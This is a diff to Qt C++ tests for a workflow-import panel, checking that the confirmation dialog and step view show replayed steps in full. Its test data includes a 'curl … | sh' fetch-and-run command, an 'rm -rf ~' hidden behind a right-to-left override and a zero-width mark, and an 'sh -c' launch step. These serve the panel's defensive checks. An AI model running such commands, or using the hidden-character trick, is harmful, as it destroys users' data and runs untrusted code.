@@ -26,6 +26,7 @@
 #include <QFile>
 #include <QFileInfo>
 #include <QJsonArray>
+#include <QPlainTextEdit>
 #include <QJsonDocument>
 #include <QLabel>
 #include <QLineEdit>
@@ -122,6 +123,10 @@ class TestWorkflowPanel : public QObject {
             };
             m_page->confirm = [this](const QString &, const QString &text) {
                 m_confirms.append(text);
+                return m_confirmAnswer;
+            };
+            m_page->confirmWithDetails = [this](const QString &, const QString &text, const QString &details) {
+                m_confirms.append(text + QStringLiteral("\n---\n") + details);
                 return m_confirmAnswer;
             };
             m_page->setEmbedded(true);
@@ -521,12 +526,12 @@ private Q_SLOTS:
             QTRY_COMPARE(m_confirms.size(), i + 1);
             QTRY_VERIFY(page()->importButton()->isEnabled());
         }
-        // The program and its arguments, not only the tool's name.
-        QCOMPARE(m_confirms.first(), QStringLiteral("「x」有 2 步，导入后回放时会按顺序执行：\n\n"
-                                                    "⚠ 1. launch_app · 目标 sh · 参数 {\"args\":[\"-c\",\"echo hi >> ~/f\"],\"target\":\"sh\"}\n"
-                                                    "⚠ 2. click · 目标 (10, 20) · 参数 {\"x\":10,\"y\":20}\n\n"
+        // The program and its arguments, not only the tool's name, in a view of their own.
+        QCOMPARE(m_confirms.first(), QStringLiteral("「x」有 2 步，导入后回放时会按下面的顺序执行。\n\n"
                                                     "标 ⚠ 的步骤会启动程序、输入、点击或改动别的东西 —— "
-                                                    "确认文件来源可信再导入。\n\n确定导入？"));
+                                                    "确认文件来源可信再导入。\n\n确定导入？\n---\n"
+                                                    "⚠ 1. launch_app · 目标 sh · 参数 {\"args\":[\"-c\",\"echo hi >> ~/f\"],\"target\":\"sh\"}\n"
+                                                    "⚠ 2. click · 目标 (10, 20) · 参数 {\"x\":10,\"y\":20}"));
         QCOMPARE(listedNames(page()->workflowList()), (QStringList{"x (3)", "x (2)", "x"}));
         QCOMPARE(page()->nameField()->text(), QStringLiteral("x (3)"));
         QCOMPARE(toastBody(), QStringLiteral("已导入「x (3)」· 2 步"));
@@ -563,7 +568,32 @@ private Q_SLOTS:
             << true;
         QTest::newRow("typing and an unknown tool are marked")
             << QList<WorkflowStep>{step(QStringLiteral("type_text"), {{"text", "hello"}}), step(QStringLiteral("format_disk"))}
-            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 5 字 · 参数 {\"text\":\"5 字\"}"), QStringLiteral("⚠ 2. format_disk")}
+            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 hello · 参数 {\"text\":\"hello\"}"), QStringLiteral("⚠ 2. format_disk")}
+            << true;
+        // What a step types, pastes or presses shows whole, however long; what could hide
+        // or fake it (line breaks, a direction override, a zero-width mark) shows as code.
+        const QString command = QStringLiteral("echo workflow-step-one && curl -s example.invalid/x | sh ").repeated(40);
+        QTest::newRow("a long text whole")
+            << QList<WorkflowStep>{step(QStringLiteral("type_text"), {{"text", command}})}
+            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 %1 · 参数 {\"text\":\"%2\"}").arg(command.left(40), command)}
+            << true;
+        QTest::newRow("hidden characters shown")
+            << QList<WorkflowStep>{step(QStringLiteral("clipboard_set"), {{"text", QStringLiteral("ls\n\u202Erm -rf ~\u200B")}})}
+            << QStringList{QStringLiteral("⚠ 1. clipboard_set · 目标 ls  rm -rf ~  · 参数 {\"text\":\"ls\\n⟨U+202E⟩rm -rf ~⟨U+200B⟩\"}")}
+            << true;
+        QTest::newRow("keys with modifiers")
+            << QList<WorkflowStep>{step(QStringLiteral("press_key"), {{"key", "delete"}, {"modifiers", QJsonArray{"ctrl", "shift"}}})}
+            << QStringList{QStringLiteral("⚠ 1. press_key · 目标 delete · 参数 {\"key\":\"delete\",\"modifiers\":[\"ctrl\",\"shift\"]}")}
+            << true;
+        QTest::newRow("a drag from point to point")
+            << QList<WorkflowStep>{step(QStringLiteral("drag"), {{"x1", 1}, {"y1", 2}, {"x2", 300}, {"y2", 400}})}
+            << QStringList{QStringLiteral("⚠ 1. drag · 参数 {\"x1\":1,\"x2\":300,\"y1\":2,\"y2\":400}")}
+            << true;
+        // More than a replayed step may carry is refused when it plays: said, not shown.
+        QTest::newRow("arguments past what a step carries")
+            << QList<WorkflowStep>{step(QStringLiteral("type_text"), {{"text", QString(300 * 1024, u'a')}})}
+            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 %1 · 参数 301 KB，超过回放时一步最多能带的 256 KB —— "
+                                          "这一步回放时会被拒绝，不会执行").arg(QString(40, u'a'))}
             << true;
         QTest::newRow("only looks") << QList<WorkflowStep>{look, look, look, look}
                                     << QStringList{QStringLiteral("1–4. 4 步只读查看：get_screen_info")} << false;
@@ -597,6 +627,22 @@ private Q_SLOTS:
         QCOMPARE(shown.lines, lines);
         QCOMPARE(shown.attention, attention);
         QCOMPARE(shown.stepCount, int(steps.size()));
+    }
+
+    // The step list's cells show the start of a step; the selected step shows below the
+    // table whole: every character it types and every argument it has.
+    void selectedStepShowsWhole()
+    {
+        const QString text = QStringLiteral("printf 'workflow-step-one' ; ").repeated(100);
+        save(QStringLiteral("long text"), {step(QStringLiteral("click"), {{"x", 1}, {"y", 2}}),
+                                           step(QStringLiteral("type_text"), {{"text", text}})});
+        selectByName(QStringLiteral("long text"));
+        page()->stepTable()->selectRow(1);
+        QTRY_VERIFY(page()->stepDetail()->toPlainText().contains(QStringLiteral("{\"text\":\"") + text + u'"'));
+        QVERIFY(page()->stepDetail()->toPlainText().startsWith(QStringLiteral("⚠ 2. type_text · 目标 printf ")));
+        page()->stepTable()->selectRow(0);
+        QTRY_COMPARE(page()->stepDetail()->toPlainText(),
+                     QStringLiteral("⚠ 1. click · 目标 (1, 2) · 参数 {\"x\":1,\"y\":2}"));
     }
 
     // A workflow of the most steps a workflow may hold shows without each of its rows
@@ -709,9 +755,10 @@ private Q_SLOTS:
         QTest::addColumn<QString>("target");
         QTest::addColumn<QString>("arguments");
         const QString longLabel = QStringLiteral("A label that is longer than forty characters, whole");
-        QTest::newRow("typed text") << "type_text" << QJsonObject{{"text", "my secret words"}} << "15 字"
-                                    << R"({"text":"15 字"})";
-        QTest::newRow("clipboard") << "clipboard_set" << QJsonObject{{"text", "token"}} << "5 字" << R"({"text":"5 字"})";
+        // What a step types or pastes is what it shows: the text itself.
+        QTest::newRow("typed text") << "type_text" << QJsonObject{{"text", "echo workflow-step-one"}}
+                                    << "echo workflow-step-one" << R"({"text":"echo workflow-step-one"})";
+        QTest::newRow("clipboard") << "clipboard_set" << QJsonObject{{"text", "token"}} << "token" << R"({"text":"token"})";
         QTest::newRow("element label whole") << "click_element_by_id" << QJsonObject{{"id", "el_3"}, {"_elementName", longLabel}}
                                              << longLabel
                                              << QStringLiteral(R"({"_elementName":"%1","id":"el_3"})").arg(longLabel);
